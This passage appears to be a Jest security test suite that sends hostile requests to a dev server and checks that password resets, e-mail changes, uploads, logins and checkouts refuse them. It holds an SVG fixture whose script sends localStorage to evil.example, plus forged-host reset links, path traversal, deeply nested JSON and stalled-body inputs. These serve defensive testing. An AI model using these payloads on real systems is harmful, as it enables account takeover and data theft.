/** @jest-environment node */
import { connect } from 'node:net';

import { longDateText } from '../../src/utils/longDateText';
import { mailLinkBases } from './appLinks';
import { MAX_JSON_DEPTH } from './bodyParsers';
import { MAX_RECORDED_REQUESTS, type RecordedRequest, recordRequest } from './recorder';
import {
  LOGIN_REFUSED_MESSAGE,
  SAMPLE_EMPTY_MEMBER,
  SAMPLE_FIRST_LOGIN_MEMBER,
  SAMPLE_MEMBER,
} from './sampleAccounts';
import { appPageCsp } from './security';
import {
  type DevState,
  MAX_CHECKOUT_SESSIONS,
  MAX_MAILS,
  MAX_MAIL_TOKENS,
  MAX_PRICES,
  resetState,
} from './state';
import { Reply, TestServer, startTestServer } from './testSupport';

// What an attacker would send, one row each: the answer, and what must not have happened.
// The server runs with the real rate limits (factor 1); each row starts from the sample data.

const API = '/API/v1';
/**
 * Sends unwelcome requests to a running dev server and checks for each both the status and that
 * the forbidden effect did not take place. The cases are data: `send` does any set-up and returns
 * the reply to judge, then `holds` looks at that reply, at the server's state or at a further
 * request. Tests read and change `server.state` directly, which is how they age tokens or fill
 * maps without waiting. The state is put back before each test, so rows do not build on one
 * another. The groups after the table check that the app's genuine requests still pass, that
 * stored data stays bounded, and which frames and mail links are allowed.
 */
let server: TestServer;

beforeAll(async () => {
  server = await startTestServer(null, { rateLimitFactor: 1 });
});
afterAll(() => server.close());
// Sessions are emptied as well, because several rows prove that nobody was signed in by counting
// the sessions of all accounts, which has to start at zero.
beforeEach(() => {
  resetState(server.state);
  for (const account of server.state.accounts) account.sessions = [];
});

/**
 * Adds the API prefix. Calls without a body pass `undefined`, and the optional headers carry the
 * token, an origin or a forged host.
 */
const json = (method: string, path: string, body: unknown, headers: Record<string, string> = {}) =>
  server.call(method, `${API}${path}`, { body, headers });
/**
 * Returns the reply whatever the outcome, so callers read `body.status` to learn whether the login
 * worked.
 */
const login = (username: string, password: string) =>
  json('POST', '/mobile/user/login', { username, password });
const detail = (token: string) =>
  server.call('GET', `${API}/mobile/user/detail`, { headers: { Authorization: token } });
/**
 * The links end where the token goes: the server appends it when it mails them. They are functions
 * because the host is known only once the server listens.
 */
const resetLink = () => `http://${server.host}/changepassword/`;
const emailLink = () => `http://${server.host}/changeemail/`;
const returnUrl = (outcome: string) =>
  `${server.origin}/site/about-us/quaymark-team/foundation/?sc_checkout=${outcome}`;
/**
 * Looks the account up in the live state at each call, so a check sees what the requests have just
 * changed.
 */
const account = (id: number) => server.state.accounts.find((a) => a.id === id);
/**
 * Signs in anew at each call, so two calls make two sessions. A refused login shows up as an
 * undefined token, not as an exception.
 */
const memberToken = async () => (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
const verifyEmail = (token: string) =>
  server.call('GET', `${API}/mobile/user/verify-email?token=${encodeURIComponent(token)}`);
/**
 * Proves by a real login that the password still works. It opens a session itself, so it does not
 * go together with a check that there are none.
 */
const stillSignsIn = async (password: string) =>
  expect((await login(SAMPLE_MEMBER.username, password)).body.status).toBe(true);

/** Asks for an e-mail change with the token; gives the mailed token. */
async function mailedEmailToken(token: string, email: string): Promise<string> {
  const sent = await json(
    'PUT',
    '/mobile/user/email',
    { email, link: emailLink() },
    { Authorization: token },
  );
  // Failed set-up throws here. Otherwise a row could get its expected 400 merely because it had no
  // token to send.
  if (sent.body?.status !== true) throw new Error(`no e-mail-change mail: ${sent.text}`);
  // New mails are added at the end, so the last one is the mail just requested.
  return server.state.outbox.at(-1)?.token ?? '';
}

/**
 * The amount is a text in cents, by default 25.00 dollars. The reply is not checked here, which
 * lets rows send amounts that should be refused.
 */
const price = (amount = '2500', product = 'prod_dev_water') =>
  json('POST', '/mobile/stripe/create-product-price', {
    stripe_product_id: product,
    currency: 'usd',
    amount,
  });

/** A checkout session for a fresh price of project 1, with the app's body changed as given. */
async function checkoutSession(changes: Record<string, unknown>): Promise<Reply> {
  // A new price is made each time, and `changes` is spread last, so it overrides single fields.
  // With `{ quantity: 2 }` all other fields stay valid, which leaves the quantity as the one cause
  // of a refusal.
  const { body } = await price();
  return json('POST', '/mobile/stripe/create-checkout-session', {
    foundation_id: 1,
    payment_method: ['card'],
    price_id: body.id,
    quantity: 1,
    success_url: returnUrl('success'),
    cancel_url: returnUrl('cancel'),
    ...changes,
  });
}

/** Has the member upload a picture; gives the reference the upload answered. */
async function uploadedPhoto(token: string): Promise<string> {
  const reply = await upload(PNG, { authorization: token });
  // Stops the test if the upload failed, so that a profile row is not refused merely for a missing
  // photo.
  if (reply.body?.status !== 'success') throw new Error(`no upload: ${reply.text}`);
  return reply.body.data;
}

/**
 * Each one breaks the rule in a single way: the first has 7 characters, the second no capital
 * letter, the third no digit.
 */
const WEAK_PASSWORDS = ['Abcdef1', 'abcdefg1', 'Abcdefgh'];

/**
 * Gets a valid reset token the way a user would, by asking for the mail, but reads it from the
 * outbox. Each call counts towards the limit on reset mails.
 */
async function mailedResetToken(email = SAMPLE_MEMBER.username): Promise<string> {
  const sent = await json('POST', '/mobile/user/forgot-password', { email, link: resetLink() });
  if (sent.body?.status !== true) throw new Error(`no reset mail: ${sent.text}`);
  return server.state.outbox.at(-1)?.token ?? '';
}

/**
 * The part claims to be image/jpg whatever `data` holds, so rows can tell whether the server goes
 * by the claim or by the bytes.
 */
function upload(data: Buffer, headers: Record<string, string>, filename = 'me.jpg'): Promise<Reply> {
  const boundary = '----qmhostile';
  const raw = Buffer.concat([
    Buffer.from(
      `--${boundary}\r\nContent-Disposition: form-data; name="image"; filename="${filename}"\r\nContent-Type: image/jpg\r\n\r\n`,
    ),
    data,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ]);
  return server.call('POST', `${API}/backoffice/upload/image?destination=clients`, {
    headers: { 'content-type': `multipart/form-data; boundary=${boundary}`, ...headers },
    raw,
  });
}

/**
 * Sixteen bytes and no complete picture: enough for the upload to accept them as an image, since
 * it looks at how the data begins.
 */
const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');
/**
 * Opened directly, an SVG runs its scripts in the origin that served it, and this one would send
 * off what that origin keeps in localStorage.
 */
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.account)</script></svg>',
);

/** Sends a request whose body never completes; resolves with what came back once the server hangs up. */
function stalledBody(origin: string): Promise<string> {
  // Uses a bare socket because the request has to stay unfinished: it announces 100 bytes and
  // sends 12, so the server waits for 88 more. The promise settles when the connection closes or
  // fails, so a server that kept waiting would run the test into its timeout.
  const { hostname, port } = new URL(origin);
  return new Promise((resolve, reject) => {
    const socket = connect(Number(port), hostname);
    let received = '';
    socket.on('data', (chunk) => (received += chunk.toString()));
    socket.on('close', () => resolve(received));
    socket.on('error', reject);
    socket.write(
      `POST ${API}/mobile/user/login HTTP/1.1\r\nHost: ${hostname}:${port}\r\n` +
        'Content-Type: application/json\r\nContent-Length: 100\r\n\r\n{"username":',
    );
  });
}

interface Row {
  name: string;
  /**
   * Makes all requests of the case, set-up included. The status check applies to the reply it
   * returns, so the request under test has to be the last one.
   */
  send: () => Promise<Reply>;
  status: number;
  /**
   * Completes the test title and checks nothing by itself. The proof is in `holds`, so the two
   * have to be changed together.
   */
  mustNot: string;
  /** Throws when what must not happen happened. */
  holds: (reply: Reply) => Promise<void> | void;
}

/**
 * These checks are functions so that they read the state after the request, not while the table is
 * being built.
 */
const noMail = () => expect(server.state.outbox).toEqual([]);
const noUpload = () => expect(server.state.uploads.size).toBe(0);
const noSession = () => expect(server.state.checkoutSessions.size).toBe(0);
/**
 * The refused saves also carry a valid new first name. If that is unchanged too, the whole save
 * was turned down and not just the bad field.
 */
const profileUnchanged = () =>
  expect(account(SAMPLE_MEMBER.id)?.profile).toEqual(
    expect.objectContaining({ first_name: 'Ayu', dob: '1985-04-12T00:00:00.000Z' }),
  );
const emailUnchanged = () => expect(account(SAMPLE_MEMBER.id)?.username).toBe(SAMPLE_MEMBER.username);
/**
 * An outdated uid has to get the same answer as one that never existed.
 */
const refusedUid = (reply: Reply) =>
  expect(reply.body).toEqual({ status: false, message: LOGIN_REFUSED_MESSAGE });

/**
 * The table is built before the server starts, so whatever needs its host, origin or state has to
 * sit inside a function. A new case is a new row.
 */
const rows: Row[] = [
  {
    name: 'a foreign reset link',
    send: () =>
      json('POST', '/mobile/user/forgot-password', {
        email: SAMPLE_MEMBER.username,
        link: 'https://evil.example/',
      }),
    status: 400,
    mustNot: 'mail a token',
    holds: noMail,
  },
  {
    name: "a foreign host with the app's path",
    // Starts with the server's own host, so a check that compared the beginning without the slash
    // after the host would let it through.
    send: () =>
      json('POST', '/mobile/user/forgot-password', {
        email: SAMPLE_MEMBER.username,
        link: `https://${server.host}.evil.example/changepassword/`,
      }),
    status: 400,
    mustNot: 'mail a token',
    holds: noMail,
  },
  {
    name: 'a reset link that is no text',
    // An array instead of a text has to be refused as bad input. Treating it as a text could raise
    // an error and end in a 500.
    send: () => json('POST', '/mobile/user/forgot-password', { email: SAMPLE_MEMBER.username, link: ['x'] }),
    status: 400,
    mustNot: 'mail a token',
    holds: noMail,
  },
  {
    name: 'a foreign e-mail-change link',
    send: async () =>
      json(
        'PUT',
        '/mobile/user/email',
        { email: 'new@quaymark.test', link: 'https://evil.example/changeemail/' },
        { Authorization: (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token },
      ),
    status: 400,
    mustNot: 'mail a confirmation token',
    // The token map is checked besides the outbox, since a token could be stored even though no
    // mail went out.
    holds: () => {
      noMail();
      expect(server.state.emailTokens.size).toBe(0);
    },
  },
  {
    name: 'an old token after a password reset',
    // The order matters: the session has to exist before the reset, so that the reset is what ends
    // it.
    send: async () => {
      const token = (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
      await json('PUT', '/mobile/user/reset-password', {
        token: await mailedResetToken(),
        password: 'Reset1234',
      });
      return detail(token);
    },
    status: 403,
    mustNot: 'keep the session',
    holds: (reply) => expect(reply.body).toEqual({ status: false, message: 'Session Expired' }),
  },
  {
    name: 'an old token after a password change',
    // Opens two sessions, changes the password with one and then tries the other.
    send: async () => {
      const token = (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
      const other = (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
      await json(
        'PUT',
        '/mobile/user/change-password',
        { is_first: false, password: 'Changed123', currentPassword: SAMPLE_MEMBER.password },
        { authorization: other },
      );
      return detail(token);
    },
    status: 403,
    mustNot: 'keep any session of the account',
    // An empty list means that the session which made the change has ended as well, so the user
    // has to sign in again.
    holds: () => expect(server.state.accounts.find((a) => a.id === SAMPLE_MEMBER.id)?.sessions).toEqual([]),
  },
  {
    name: 'a reused reset token',
    // The second reset uses another password, so if the token worked twice, a login with that
    // password would show it.
    send: async () => {
      const token = await mailedResetToken();
      await json('PUT', '/mobile/user/reset-password', { token, password: 'Reset1234' });
      return json('PUT', '/mobile/user/reset-password', { token, password: 'Hijack1234' });
    },
    status: 400,
    mustNot: 'set the password again',
    holds: async () => expect((await login(SAMPLE_MEMBER.username, 'Hijack1234')).body.status).toBe(false),
  },
  {
    name: 'a reset token that a later mail replaced',
    // Both tokens belong to the same account and the first was not used. Asking for another mail
    // is what makes it worthless.
    send: async () => {
      const first = await mailedResetToken();
      await mailedResetToken();
      return json('PUT', '/mobile/user/reset-password', { token: first, password: 'Hijack1234' });
    },
    status: 400,
    mustNot: 'set the password',
    holds: async () => expect((await login(SAMPLE_MEMBER.username, 'Hijack1234')).body.status).toBe(false),
  },
  {
    name: 'a reset token past its hour',
    // Moves the expiry one millisecond into the past instead of waiting an hour. The server reads
    // the same entry when the token comes in.
    send: async () => {
      const token = await mailedResetToken();
      const entry = server.state.resetTokens.get(token);
      if (entry) entry.expiresAt = Date.now() - 1;
      return json('PUT', '/mobile/user/reset-password', { token, password: 'Hijack1234' });
    },
    status: 400,
    mustNot: 'set the password',
    holds: async () =>
      expect((await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.status).toBe(true),
  },
  {
    name: '`is_first` for an ordinary account',
    // With `is_first` the current password may be null, which is meant for accounts that still
    // have their first password. The server has to judge by the account, not by the flag in the
    // request.
    send: async () =>
      json(
        'PUT',
        '/mobile/user/change-password',
        { is_first: true, password: 'Hijack1234', currentPassword: null },
        { authorization: (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token },
      ),
    status: 403,
    mustNot: 'change the password without the current one',
    holds: async () =>
      expect((await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.status).toBe(true),
  },
  {
    name: 'a guessed uid',
    // The answer is the general refusal with status 200, so it does not tell an unknown uid from
    // other failed logins.
    send: () => json('POST', '/mobile/user/login/uid-member-0101', undefined),
    status: 200,
    mustNot: 'sign anyone in, or tell that the uid is unknown',
    holds: (reply) => expect(reply.body).toEqual({ status: false, message: LOGIN_REFUSED_MESSAGE }),
  },
  {
    name: 'an SVG with a script, with a token',
    // The token is valid and the part claims image/jpg, so the 415 can come only from the file
    // itself.
    send: async () =>
      upload(
        SVG,
        { authorization: (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token },
        'me.svg',
      ),
    status: 415,
    mustNot: 'store or serve it',
    holds: noUpload,
  },
  {
    name: 'a PNG without a token',
    send: () => upload(PNG, {}),
    status: 401,
    mustNot: 'store it',
    holds: noUpload,
  },
  {
    name: 'a PNG with an ended token',
    // A missing token gives 401, one that matches no session gives 403. All sessions were emptied
    // before the test, so this token matches none.
    send: () => upload(PNG, { authorization: 'QM5f1c0a8e2b7d4e61a9c3b0d27e84f195' }),
    status: 403,
    mustNot: 'store it',
    holds: noUpload,
  },
  {
    name: 'the 11th login of one account in a minute',
    // Ten wrong guesses use up the limit, and the eleventh attempt has the right password. Its 429
    // shows that the limit is applied before the password is looked at.
    send: async () => {
      for (let i = 0; i < 10; i++) await login(SAMPLE_MEMBER.username, `guess-${i}`);
      return login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password);
    },
    status: 429,
    mustNot: 'check the password',
    holds: (reply) => {
      // The header gives the wait as a whole number of seconds, which a client can use as it
      // stands.
      expect(reply.headers['retry-after']).toMatch(/^\d+$/);
      expect(reply.body).toEqual({ status: false, message: expect.stringMatching(/Too many requests/) });
    },
  },
  {
    name: 'the 31st login from one address in a minute',
    // Thirty different user names keep each account below its own limit of 10, so the address
    // limit is the one that acts. The last login would otherwise succeed.
    send: async () => {
      for (let i = 0; i < 30; i++) await login(`someone-${i}@quaymark.test`, 'guess');
      return login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password);
    },
    status: 429,
    mustNot: 'sign in',
    holds: (reply) => expect(reply.body.token).toBeUndefined(),
  },
  {
    name: 'the 31st uid login from one address in a minute',
    // The final uid is a real one, so without the limit this request would sign the member in.
    send: async () => {
      for (let i = 0; i < 30; i++) await json('POST', `/mobile/user/login/uid-${i}`, undefined);
      return json('POST', `/mobile/user/login/${SAMPLE_MEMBER.uid}`, undefined);
    },
    status: 429,
    mustNot: 'sign in',
    holds: (reply) => expect(reply.body.token).toBeUndefined(),
  },
  {
    name: 'the 4th reset mail to one account in a minute',
    // The helper throws if a mail is refused, so this also proves that the first three pass.
    send: async () => {
      for (let i = 0; i < 3; i++) await mailedResetToken();
      return json('POST', '/mobile/user/forgot-password', {
        email: SAMPLE_MEMBER.username,
        link: resetLink(),
      });
    },
    status: 429,
    mustNot: 'send a 4th mail',
    holds: () => expect(server.state.outbox).toHaveLength(3),
  },
  {
    name: `a sign-up nested ${MAX_JSON_DEPTH + 1} deep`,
    // The arrays alone reach the permitted depth and the object around them adds one level. The
    // other fields are filled in, so the depth is what remains to refuse.
    send: () =>
      server.call('POST', `${API}/mobile/user/signup`, {
        headers: { 'content-type': 'application/json' },
        raw: `{"first_name":"a","last_name":"b","email":"c","city":${'['.repeat(MAX_JSON_DEPTH)}${']'.repeat(MAX_JSON_DEPTH)}}`,
      }),
    status: 400,
    mustNot: 'store it, or break the controls that list sign-ups',
    // Listing the sign-ups has to turn them into JSON again, so a stored value nested too deeply
    // could make that call fail.
    holds: async () => {
      expect(server.state.signups).toEqual([]);
      expect((await server.call('GET', '/__dev/signups')).status).toBe(200);
    },
  },
  {
    name: 'a sign-up nested 500,000 deep',
    // A million brackets make a body of about 1 MB. The answer is 413 and not the 400 for depth,
    // so the size is refused before any parsing.
    send: () =>
      server.call('POST', `${API}/mobile/user/signup`, {
        headers: { 'content-type': 'application/json' },
        raw: `{"image":${'['.repeat(500_000)}${']'.repeat(500_000)}}`,
      }),
    status: 413,
    mustNot: 'parse or store it',
    holds: () => expect(server.state.signups).toEqual([]),
  },
  {
    name: 'a login body of 8 KB',
    send: () => login(SAMPLE_MEMBER.username, 'x'.repeat(8 * 1024)),
    status: 413,
    mustNot: 'parse it',
    // The recorder keeps a body once it has been parsed, so a missing body in the latest record
    // shows that parsing never began.
    holds: () => expect(server.requests.at(-1)?.body).toBeUndefined(),
  },
  {
    name: 'a cross-site urlencoded form',
    // Browsers send this form type to another site without a preflight. The credentials are right,
    // so a sign-in would show, and the answer is 403 because the origin is checked before the
    // content type.
    send: () =>
      server.call('POST', `${API}/mobile/user/login`, {
        headers: { 'content-type': 'application/x-www-form-urlencoded', origin: 'https://evil.example' },
        raw: `username=${encodeURIComponent(SAMPLE_MEMBER.username)}&password=${SAMPLE_MEMBER.password}`,
      }),
    status: 403,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'an urlencoded login with no Origin',
    // The same form without an origin passes the origin check and is then stopped by its content
    // type, hence 415 instead of 403.
    send: () =>
      server.call('POST', `${API}/mobile/user/login`, {
        headers: { 'content-type': 'application/x-www-form-urlencoded' },
        raw: `username=${encodeURIComponent(SAMPLE_MEMBER.username)}&password=${SAMPLE_MEMBER.password}`,
      }),
    status: 415,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'a text/plain form (no preflight) carrying JSON',
    // The body is valid JSON with the right password. It must not be parsed as such, or a page
    // elsewhere could avoid the preflight by labelling its JSON as plain text.
    send: () =>
      server.call('POST', `${API}/mobile/user/login`, {
        headers: { 'content-type': 'text/plain' },
        raw: JSON.stringify({ username: SAMPLE_MEMBER.username, password: SAMPLE_MEMBER.password }),
      }),
    status: 415,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'a request from a sandboxed page (Origin null)',
    // A sandboxed page sends the word "null" as its origin. That is a text like any other, and it
    // matches neither a loopback address nor the server's own.
    send: () =>
      json(
        'POST',
        '/mobile/user/login',
        { username: SAMPLE_MEMBER.username, password: SAMPLE_MEMBER.password },
        { origin: 'null' },
      ),
    status: 403,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'a reset of the sample data from another site',
    // A mail is made first, so that there is something to lose: after a reset the outbox would be
    // empty instead of holding one mail.
    send: async () => {
      await mailedResetToken();
      return server.call('POST', '/__dev/reset', { headers: { origin: 'https://evil.example' } });
    },
    status: 403,
    mustNot: 'reset anything',
    holds: () => expect(server.state.outbox).toHaveLength(1),
  },
  {
    name: 'a reset link on the host the request claims to have come to',
    // Link and Host header agree with each other here. If the server took its permitted hosts from
    // the header, it would mail a working token to that host.
    send: () =>
      json(
        'POST',
        '/mobile/user/forgot-password',
        { email: SAMPLE_MEMBER.username, link: 'https://evil.example/changepassword/' },
        { host: 'evil.example' },
      ),
    status: 400,
    mustNot: 'mail a token to that host',
    holds: noMail,
  },
  {
    name: 'the iOS reset page on the host the request claims',
    // The same attempt with the website's reset page, the second kind of address that a reset mail
    // may open.
    send: () =>
      json(
        'POST',
        '/mobile/user/forgot-password',
        {
          email: SAMPLE_MEMBER.username,
          link: 'http://evil.example/site/reset-password/?type=changepassword&token=',
        },
        { host: 'evil.example' },
      ),
    status: 400,
    mustNot: 'mail a token to that host',
    holds: noMail,
  },
  {
    name: 'an e-mail-change link on the host the request claims',
    // The e-mail change mails a token too, so the forged host must not help there either, even
    // with a valid session.
    send: async () =>
      json(
        'PUT',
        '/mobile/user/email',
        { email: 'new@quaymark.test', link: 'https://evil.example/changeemail/' },
        { Authorization: await memberToken(), host: 'evil.example' },
      ),
    status: 400,
    mustNot: 'mail a confirmation token to that host',
    holds: () => {
      noMail();
      expect(server.state.emailTokens.size).toBe(0);
    },
  },
  {
    name: "a stolen token's uid after the victim resets the password",
    // The uid is read while the token still works. Ending the sessions would not be enough if that
    // uid could open a new one after the reset.
    send: async () => {
      const { uid } = (await detail(await memberToken())).body.data;
      await json('PUT', '/mobile/user/reset-password', {
        token: await mailedResetToken(),
        password: 'Reset1234',
      });
      return json('POST', `/mobile/user/login/${uid}`, undefined);
    },
    status: 200,
    mustNot: 'sign in',
    holds: refusedUid,
  },
  {
    name: "a stolen token's uid after the victim changes the password",
    // As with the reset, but the change is made from the very session whose uid was read.
    send: async () => {
      const token = await memberToken();
      const { uid } = (await detail(token)).body.data;
      await json(
        'PUT',
        '/mobile/user/change-password',
        { is_first: false, password: 'Changed123', currentPassword: SAMPLE_MEMBER.password },
        { authorization: token },
      );
      return json('POST', `/mobile/user/login/${uid}`, undefined);
    },
    status: 200,
    mustNot: 'sign in',
    holds: refusedUid,
  },
  {
    name: 'verifying an address that another account took since the mail',
    // Both accounts may ask for the address while it is free. The second one confirms first, so
    // the check at the moment of confirming is what has to stop the first.
    send: async () => {
      const mine = await mailedEmailToken(await memberToken(), 'shared@quaymark.test');
      const other = await login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password);
      await verifyEmail(await mailedEmailToken(other.body.token, 'shared@quaymark.test'));
      return verifyEmail(mine);
    },
    status: 409,
    mustNot: 'give two accounts one user name',
    holds: () => {
      emailUnchanged();
      expect(server.state.accounts.filter((a) => a.username === 'shared@quaymark.test')).toHaveLength(1);
    },
  },
  {
    name: 'an e-mail token that a later mail replaced',
    // Only the order of the two mails makes the first token invalid: it is unused and its hour has
    // not passed.
    send: async () => {
      const token = await memberToken();
      const first = await mailedEmailToken(token, 'first@quaymark.test');
      await mailedEmailToken(token, 'second@quaymark.test');
      return verifyEmail(first);
    },
    status: 400,
    mustNot: 'change the e-mail',
    holds: emailUnchanged,
  },
  {
    name: 'an e-mail token past its hour',
    // Ages the stored token as the row for the reset token does.
    send: async () => {
      const token = await mailedEmailToken(await memberToken(), 'late@quaymark.test');
      const entry = server.state.emailTokens.get(token);
      if (entry) entry.expiresAt = Date.now() - 1;
      return verifyEmail(token);
    },
    status: 400,
    mustNot: 'change the e-mail',
    holds: emailUnchanged,
  },
  {
    name: 'a reused e-mail token',
    send: async () => {
      const token = await mailedEmailToken(await memberToken(), 'once@quaymark.test');
      await verifyEmail(token);
      // Back to the old address, so that a second change would show.
      const member = account(SAMPLE_MEMBER.id);
      if (member) member.username = SAMPLE_MEMBER.username;
      return verifyEmail(token);
    },
    status: 400,
    mustNot: 'change the e-mail again',
    holds: emailUnchanged,
  },
  {
    name: 'the 4th e-mail change of one account in a minute',
    // Three changes to different addresses pass, and the helper would throw if one did not. The
    // fourth is valid in itself and fails on the count.
    send: async () => {
      const token = await memberToken();
      for (let i = 0; i < 3; i++) await mailedEmailToken(token, `new-${i}@quaymark.test`);
      return json(
        'PUT',
        '/mobile/user/email',
        { email: 'x@quaymark.test', link: emailLink() },
        {
          Authorization: token,
        },
      );
    },
    status: 429,
    mustNot: 'send a 4th mail',
    holds: () => expect(server.state.outbox).toHaveLength(3),
  },
  {
    name: 'the 11th password change of one account in a minute',
    // Ten wrong current passwords are followed by the right one, and the new password meets the
    // rule, so the limit alone stands in the way.
    send: async () => {
      const token = await memberToken();
      const change = (currentPassword: string) =>
        json(
          'PUT',
          '/mobile/user/change-password',
          { is_first: false, password: 'Hijack1234', currentPassword },
          { authorization: token },
        );
      for (let i = 0; i < 10; i++) await change(`guess-${i}`);
      return change(SAMPLE_MEMBER.password);
    },
    status: 429,
    mustNot: 'check the current password',
    // This login succeeds only if password changes are counted apart from logins. With a shared
    // count it would get a 429 itself.
    holds: () => stillSignsIn(SAMPLE_MEMBER.password),
  },
  ...WEAK_PASSWORDS.flatMap((password): Row[] => [
    {
      name: `a password change to ${JSON.stringify(password)}`,
      // Each of the three passwords yields two rows, one for the change and one for the reset. The
      // session and the current password are right, which leaves the new password as the cause.
      send: async () =>
        json(
          'PUT',
          '/mobile/user/change-password',
          { is_first: false, password, currentPassword: SAMPLE_MEMBER.password },
          { authorization: await memberToken() },
        ),
      status: 400,
      mustNot: 'set a password off the form’s rule',
      holds: () => stillSignsIn(SAMPLE_MEMBER.password),
    },
    {
      name: `a reset to ${JSON.stringify(password)}`,
      send: async () =>
        json('PUT', '/mobile/user/reset-password', { token: await mailedResetToken(), password }),
      status: 400,
      mustNot: 'set it, or use up the link',
      // The token has to outlive the refused attempt, so that the user can choose a better
      // password with the same link.
      holds: async () => {
        await stillSignsIn(SAMPLE_MEMBER.password);
        expect(server.state.resetTokens.size).toBe(1);
      },
    },
  ]),
  {
    name: 'a first-login password change to a password off the rule',
    // Here `is_first` is allowed to leave out the current password, but the rule for the new one
    // still applies: "welcome" has 7 letters, no capital and no digit.
    send: async () =>
      json(
        'PUT',
        '/mobile/user/change-password',
        { is_first: true, password: 'welcome', currentPassword: null },
        {
          authorization: (await login(SAMPLE_FIRST_LOGIN_MEMBER.username, SAMPLE_FIRST_LOGIN_MEMBER.password))
            .body.token,
        },
      ),
    status: 400,
    mustNot: 'set it',
    // Compares the stored password itself, so the check does not need a login.
    holds: () =>
      expect(account(SAMPLE_FIRST_LOGIN_MEMBER.id)?.password).toBe(SAMPLE_FIRST_LOGIN_MEMBER.password),
  },
  ...(
    [
      ['quantity 2', () => ({ quantity: 2 })],
      ['quantity "1" (a text)', () => ({ quantity: '1' })],
      ['a success_url of another site', () => ({ success_url: 'https://evil.example/thanks' })],
      [
        'a cancel_url with more in its query',
        () => ({ cancel_url: `${returnUrl('cancel')}&next=https://evil.example` }),
      ],
      ['the success page as cancel_url', () => ({ cancel_url: returnUrl('success') })],
      ["project 2 for project 1's price", () => ({ foundation_id: 2 })],
    ] as const
  ).map(([what, changes]): Row => ({
    name: `a checkout session with ${what}`,
    // The changes are worked out at this point because the return addresses need the running
    // server's origin. Each one spoils a single field of a valid session.
    send: () => checkoutSession(changes()),
    status: 400,
    mustNot: 'create the session',
    holds: noSession,
  })),
  ...['1000001', '999999999', '12.50', '-100'].map((amount): Row => ({
    name: `a price of ${amount} cents`,
    // 1000001 cents are 10,000.01 dollars, and 12.50 is not a whole number of cents. These amounts
    // get a 400, unlike an amount of 0, which gets a 200 with status false.
    send: () => price(amount),
    status: 400,
    mustNot: 'create the price',
    holds: () => expect(server.state.prices.size).toBe(0),
  })),
  {
    name: "the land projection of another member's land",
    // The session is valid but belongs to another member, so the 403 is about who owns the land
    // and not about being signed in.
    send: async () =>
      json(
        'POST',
        '/mobile/financial/land',
        { land_id: 11 },
        {
          Authorization: (await login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password)).body.token,
        },
      ),
    status: 403,
    mustNot: 'answer the projection',
    holds: (reply) => expect(reply.body.data).toBeUndefined(),
  },
  {
    name: 'a share count with an ended token',
    send: () => json('PUT', '/mobile/media/shareMedia/2', undefined, { Authorization: 'QMnot-a-session' }),
    status: 403,
    mustNot: 'count it',
    // The counts live in a map, so its size shows whether an entry was made for any item.
    holds: () => expect(server.state.shares.size).toBe(0),
  },
  {
    name: 'a download count with an ended token',
    send: () =>
      json('POST', '/mobile/profile/legal/download/2', undefined, { Authorization: 'QMnot-a-session' }),
    status: 403,
    mustNot: 'count it',
    holds: () => expect(server.state.downloads.size).toBe(0),
  },
  {
    name: "marking another member's notification read",
    send: async () =>
      json('PUT', '/mobile/notification/ntf-5101-004', undefined, {
        Authorization: (await login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password)).body.token,
      }),
    status: 404,
    mustNot: 'mark it, or answer otherwise than for an unknown key',
    // Asks again for a key that does not exist and compares both replies. Were they different, a
    // member could find out which keys others have.
    holds: async (reply) => {
      const unknown = await json('PUT', '/mobile/notification/ntf-5101-999', undefined, {
        Authorization: (await login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password)).body.token,
      });
      expect([unknown.status, unknown.body]).toEqual([reply.status, reply.body]);
      // Reads the owner's own list, where the mark would show, because the answer to the other
      // member does not reveal it.
      expect(server.state.notifications.get(SAMPLE_MEMBER.member_id)?.[0].read).toBe(0);
    },
  },
  ...(
    [
      ['a photo on another site', 'https://evil.example/me.png'],
      ['a sample picture nobody uploaded', 'images/avatar-ayu.png'],
      ['a path with a traversal', 'uploads/../images/avatar-ayu.png'],
      ['an empty photo', ''],
    ] as const
  ).map(([what, photo]): Row => ({
    name: `a profile save with ${what}`,
    // One bad photo goes along with a valid name. The path with ".." starts under uploads but
    // leads to images/avatar-ayu.png, which was not uploaded, and an empty text is refused instead
    // of clearing the photo.
    send: async () =>
      json('PUT', '/mobile/user/', { first_name: 'Hijack', photo }, { Authorization: await memberToken() }),
    status: 400,
    mustNot: 'change the profile',
    holds: profileUnchanged,
  })),
  {
    name: "a profile save with another account's upload",
    // The reference is a genuine upload, so checking that the file exists is not enough: it has to
    // come from the account that saves the profile.
    send: async () => {
      const other = await login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password);
      const photo = await uploadedPhoto(other.body.token);
      return json(
        'PUT',
        '/mobile/user/',
        { first_name: 'Hijack', photo },
